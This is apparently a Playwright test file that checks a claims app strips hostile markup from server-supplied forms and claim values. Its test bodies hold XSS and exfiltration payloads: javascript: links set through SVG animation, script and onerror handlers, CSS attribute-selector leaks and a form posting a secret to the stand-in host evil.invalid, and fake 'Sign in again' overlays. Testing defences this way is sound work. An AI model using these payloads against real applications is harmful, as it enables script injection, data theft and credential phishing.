/*
 * Opens one claim whose office form and record are altered on their way from the server, then
 * checks that the form still shows while its markup, styles and claim values run no code, reach no
 * other host and leave the header usable. officeSends sets its request listener and both routes
 * before signing in, so the very first answers are already altered, and returns with the form on
 * screen. The array it hands back keeps filling while the test runs; nothingRan reads it after a
 * pause, so it belongs after the action under test.
 */
import { type Page } from '@playwright/test';
import { expect, test } from './support/policy.ts';
import { openWorkspace, signIn } from './support/claims-app.ts';
import { formButton, formHeading } from './support/forms-app.ts';

const CLAIM = 'QM-2024-10235';
const FORM_ID = 30;
const FORM_NAME = 'Site Conditions';
const OUTSIDE = 'http://evil.invalid';
/**
 * Sets a mark on the window that nothingRan looks for afterwards. It holds no double quote, so it
 * fits unchanged into a quoted attribute, a script element or a javascript: address.
 */
const RAN = 'window.__hostileRan = 1';

/** Finds every record of the claim in an answer, wherever the answer nests it. */
function claimRecords(value: unknown, found: Record<string, unknown>[] = []): Record<string, unknown>[] {
  if (Array.isArray(value)) for (const item of value) claimRecords(item, found);
  else if (value && typeof value === 'object') {
    const record = value as Record<string, unknown>;
    // A matching record is collected and not searched further; anything else is searched value by
    // value into the same found array. The objects are the ones inside the answer, not copies, so
    // a change to them changes the answer.
    if (record.claimFileID === CLAIM) found.push(record);
    else for (const item of Object.values(record)) claimRecords(item, found);
  }
  return found;
}

/**
 * The office's server answers as it does, except that one form carries `body` after the office's
 * shared style sheet, and the claim carries `fields`; every request that leaves for another host
 * is recorded.
 */
async function officeSends(page: Page, body: string, fields: Record<string, unknown> = {}): Promise<string[]> {
  // Returned by reference: the listener goes on adding to it after officeSends has returned, so a
  // request started by a later tap still shows up.
  const outside: string[] = [];
  page.on('request', (request) => {
    const url = new URL(request.url());
    // The prefix test takes in both http: and https:, and passes over data: and blob: addresses,
    // which contact no host. The two loopback names are the app's own server.
    if (url.protocol.startsWith('http') && url.hostname !== '127.0.0.1' && url.hostname !== 'localhost') outside.push(request.url());
  });
  await page.route('**/app/claims/formList.json', async (route) => {
    const response = await route.fetch();
    const answer = (await response.json()) as { data: { Form: { ID: number; HtmlFormToInjectOnApp: string } }[] };
    for (const { Form } of answer.data) {
      if (Form.ID !== FORM_ID) continue;
      // Keeps the markup up to and including the first closing style tag: if that tag starts at
      // 500, the cut is at 508. The form needs such a tag, since nothingRan later checks a padding
      // that comes from this sheet.
      const sheet = Form.HtmlFormToInjectOnApp.slice(0, Form.HtmlFormToInjectOnApp.indexOf('</style>') + '</style>'.length);
      // The with binding makes the selected claim the context for the body, which is how a test
      // can bind to data.insured_website. The qmf class is what the shared sheet and the padding
      // check select on.
      Form.HtmlFormToInjectOnApp = `${sheet}<div class="qmf" data-bind="with: selectedClaim"><h1>${FORM_NAME}</h1>${body}</div>`;
    }
    // Passing the fetched response keeps its status and headers; json replaces just the body.
    await route.fulfill({ response, json: answer });
  });
  await page.route('**/app/claims/list.json', async (route) => {
    const response = await route.fetch();
    const answer = (await response.json()) as unknown;
    // Overwrites the fields in place inside the answer. With the default empty object the claim
    // goes through unchanged.
    for (const record of claimRecords(answer)) Object.assign(record, fields);
    await route.fulfill({ response, json: answer });
  });
  await signIn(page);
  await openWorkspace(page, CLAIM);
  await formButton(page, FORM_NAME).click();
  // Waits for the altered form to be on screen, so the caller can tap into it straight away.
  await expect(formHeading(page)).toHaveText(FORM_NAME);
  return outside;
}

async function nothingRan(page: Page, outside: string[]): Promise<void> {
  // Whatever a tap or a load would start has had its moment.
  await page.waitForTimeout(300);
  expect(await page.evaluate(() => (window as unknown as { __hostileRan?: number }).__hostileRan)).toBeUndefined();
  expect(outside).toEqual([]);
  await expect(page.locator('#header')).toBeVisible();
  await expect(formHeading(page)).toBeVisible();
  // The office's shared style sheet still gives the form its look.
  await expect(page.locator('#content .qmf')).toHaveCSS('padding-left', '12px');
}

/**
 * Pairs of test name and form body. Each body must contain an element with id hostile that shows
 * some text, because the loop below taps it; the tap also fails if cleaning the form removes that
 * element altogether.
 */
const HOSTILE_FORMS: [string, string][] = [
  ['an SVG animation writing a script address into a link', `<svg width="200" height="40"><a id="hostile"><animate attributeName="href" values="javascript:${RAN}" begin="0s" fill="freeze"/><text x="4" y="24">Tap here</text></a></svg>`],
  ['an SVG set writing a script address into a link', `<svg width="200" height="40"><a id="hostile"><set attributeName="href" to="javascript:${RAN}" begin="0s"/><text x="4" y="24">Tap here</text></a></svg>`],
  ['a script address in a link', `<a id="hostile" href="javascript:${RAN}">Tap here</a>`],
  ['an outside style sheet', `<link rel="stylesheet" href="${OUTSIDE}/look.css"><p id="hostile">Tap here</p>`],
  ['an outside image', `<img src="${OUTSIDE}/pixel.png" alt=""><p id="hostile">Tap here</p>`],
  ['a script', `<script>${RAN}</script><p id="hostile">Tap here</p>`],
  [
    'a style sheet loading from outside and hiding the app',
    `<style>@import url(${OUTSIDE}/more.css); body { background: url(${OUTSIDE}/leak.png); } #header { display: none; } .qmf input[value^="a"] { background-image: url(${OUTSIDE}/a); }</style><input value="abc"><p id="hostile">Tap here</p>`,
  ],
  [
    'a form sending to another host',
    `<form id="sender" action="${OUTSIDE}/take" method="post"><input name="secret" value="x"><button id="hostile" type="submit" formaction="${OUTSIDE}/take2" data-bind="click: function () { return false }">Send</button></form>`,
  ],
];

test.describe('a hostile form shows without running anything', () => {
  for (const [name, body] of HOSTILE_FORMS) {
    test(name, async ({ page }) => {
      const outside = await officeSends(page, body);
      await page.locator('#hostile').click();
      await nothingRan(page, outside);
      // Looks at the markup as well as the behaviour: a sending address must be gone even if this
      // tap did not use it. Inside an svg an href on any element counts; ordinary links are not
      // covered by this selector.
      await expect(page.locator('#content [action], #content [formaction], #content svg [href]')).toHaveCount(0);
    });
  }

  test('an image with a handler', async ({ page, policyViolations }) => {
    const outside = await officeSends(page, `<img src="/nowhere.png" onerror="${RAN}" alt=""><p id="hostile">Tap here</p>`);
    await nothingRan(page, outside);
    await expect(page.locator('#content [onerror]')).toHaveCount(0);
    // Chromium weighs a handler against the policy as soon as the markup is parsed, before the
    // cleaning takes it out; that refusal is the only report.
    expect(policyViolations.every((report) => /inline event handler|script-src-attr/.test(report))).toBe(true);
    // Empties the array in place, so anything else holding the same array sees the accepted
    // reports gone; assigning a new array would not do that.
    policyViolations.splice(0);
  });

  test('a full-screen pinned overlay stays in the form and leaves the header to tap', async ({ page }) => {
    const outside = await officeSends(
      page,
      '<style>.qmf .veil { position: fixed; inset: 0; z-index: 99999; background: #fff; }</style><div class="veil">Sign in again</div>' +
        '<div id="veil2" style="position: fixed; inset: 0; z-index: 99999; background: #fff">Your session ended</div>',
    );
    // Reads the computed position, so it covers both ways of pinning: the first veil through a
    // style sheet rule, the second through its own style attribute.
    for (const veil of ['#content .veil', '#veil2']) expect(await page.locator(veil).evaluate((el) => getComputedStyle(el).position)).not.toBe('fixed');
    // boundingBox gives null for an element that is not visible, so the back button has to be
    // showing here.
    const header = (await page.locator('#backButton').boundingBox())!;
    // Asks the browser which element is topmost at the button's centre: a button at x 10 with
    // width 40 is probed at x 30. A veil lying over the header would be returned instead of the
    // button.
    expect(await page.evaluate(([x, y]) => document.elementFromPoint(x, y)?.closest('#header') !== null, [header.x + header.width / 2, header.y + header.height / 2])).toBe(true);
    await nothingRan(page, outside);
  });
});

test('a script address in a claim value bound to a link does nothing on tap', async ({ page }) => {
  const outside = await officeSends(page, '<a id="website" data-bind="attr: { href: data.insured_website }, text: data.insured_website"></a>', {
    insured_website: `javascript:${RAN}`,
  });
  const link = page.locator('#website');
  // Proves that the value reached the form, so the missing href below cannot be explained by an
  // empty claim field.
  await expect(link).toHaveText(`javascript:${RAN}`);
  // The pattern needs at least one character, so both an absent and an empty href pass.
  await expect(link).not.toHaveAttribute('href', /./);
  const before = page.url();
  await link.click();
  await nothingRan(page, outside);
  // Compared after the pause in nothingRan, which gives a navigation started by the tap time to
  // change the address.
  expect(page.url()).toBe(before);
});
